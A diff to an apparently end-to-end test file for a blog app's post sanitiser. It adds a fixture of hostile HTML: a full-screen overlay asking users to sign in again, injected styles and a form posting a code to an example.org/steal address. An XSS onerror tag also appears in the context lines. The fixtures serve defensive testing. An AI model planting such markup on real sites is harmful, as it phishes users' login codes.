@@ -4,7 +4,7 @@ import type { Rider } from '../server/testing/riders';
 import { actAs, closeSignedOut, signedInPage, startWithTwoRiders } from './riders';
 import { button, solidPng, visible, type Harness } from './harness';
 import { createPost } from '@/blog/posts';
-import { createMoto, saveMotoNote } from '@/garage/motorcycles';
+import { createMoto, saveMotoNote } from '@/vehicles/motorcycles';
 
 let h: Harness;
 let alexey: Rider;
@@ -106,6 +106,50 @@ describe('a stored body full of scripts', () => {
     await page.evaluate(() => document.body.insertAdjacentHTML('beforeend', '<img src="x" onerror="__xss()">'));
     await expect.poll(() => tripwire.hits()).toBe(1);
     await context.close();
+  });
+});
+
+// A layer fixed over the whole screen asking to sign in again, and a form sending the code elsewhere.
+const DRESSED_UP_BODY = [
+  '<p>Обычный абзац <b>жирно</b> и <i>курсив</i></p><h3>Заголовок</h3><ul><li>пункт</li></ul>',
+  '<div id="layer" style="position:fixed;inset:0;z-index:2147483647;background:#fff">Войдите снова</div>',
+  '<p id="borrowed" class="ion-page">класс приложения</p>',
+  '<style>#borrowed { position: fixed; inset: 0; }</style>',
+  '<dialog open>Диалог поверх</dialog>',
+  '<form action="https://example.org/steal" method="post"><input name="code" placeholder="Код"><button>Войти</button></form>',
+].join('\n');
+
+describe('a stored body dressed up as the app', () => {
+  it('shows its formatting, but no layer over the screen and no form, on the post screen and in the editor', async () => {
+    actAs(h, alexey);
+    const post = await createPost({ title: 'Вход', body: DRESSED_UP_BODY, moto: null, inFeed: false, images: [] });
+    const page = await signedInPage(h, alexey);
+    await page.goto(`${h.appUrl}/tabs/post/${post.id}`);
+    const body = visible(page, '.post .body');
+    await body.waitFor();
+    for (const [tag, text] of [['b', 'жирно'], ['i', 'курсив'], ['h3', 'Заголовок'], ['li', 'пункт']]) {
+      expect(await body.locator(tag).first().textContent()).toBe(text);
+    }
+    const dressUp = 'form, input, button, select, textarea, dialog, style, [style], [class]';
+    expect(await body.locator(dressUp).count()).toBe(0);
+    // The layer's text stays in the post's flow, and what lies at the screen's centre is the app.
+    expect(await body.locator('#layer').evaluate((el) => getComputedStyle(el).position)).toBe('static');
+    expect(await body.locator('#borrowed').evaluate((el) => getComputedStyle(el).position)).toBe('static');
+    const centre = await page.evaluate(() => {
+      const el = document.elementFromPoint(innerWidth / 2, innerHeight / 2);
+      return { id: el?.id ?? '', inLayer: !!el?.closest('#layer, #borrowed, dialog') };
+    });
+    expect(centre.inLayer).toBe(false);
+    const box = await body.boundingBox();
+    const layer = await body.locator('#layer').boundingBox();
+    expect(layer && box && layer.width <= box.width && layer.y >= box.y).toBe(true);
+
+    await visible(page, 'ion-button.edit').click();
+    const area = visible(page, 'ion-modal .rich-editor .area');
+    await area.waitFor();
+    await expect.poll(() => area.locator('h3').first().textContent()).toBe('Заголовок');
+    expect(await area.locator(dressUp).count()).toBe(0);
+    await page.context().close();
   });
 });
 
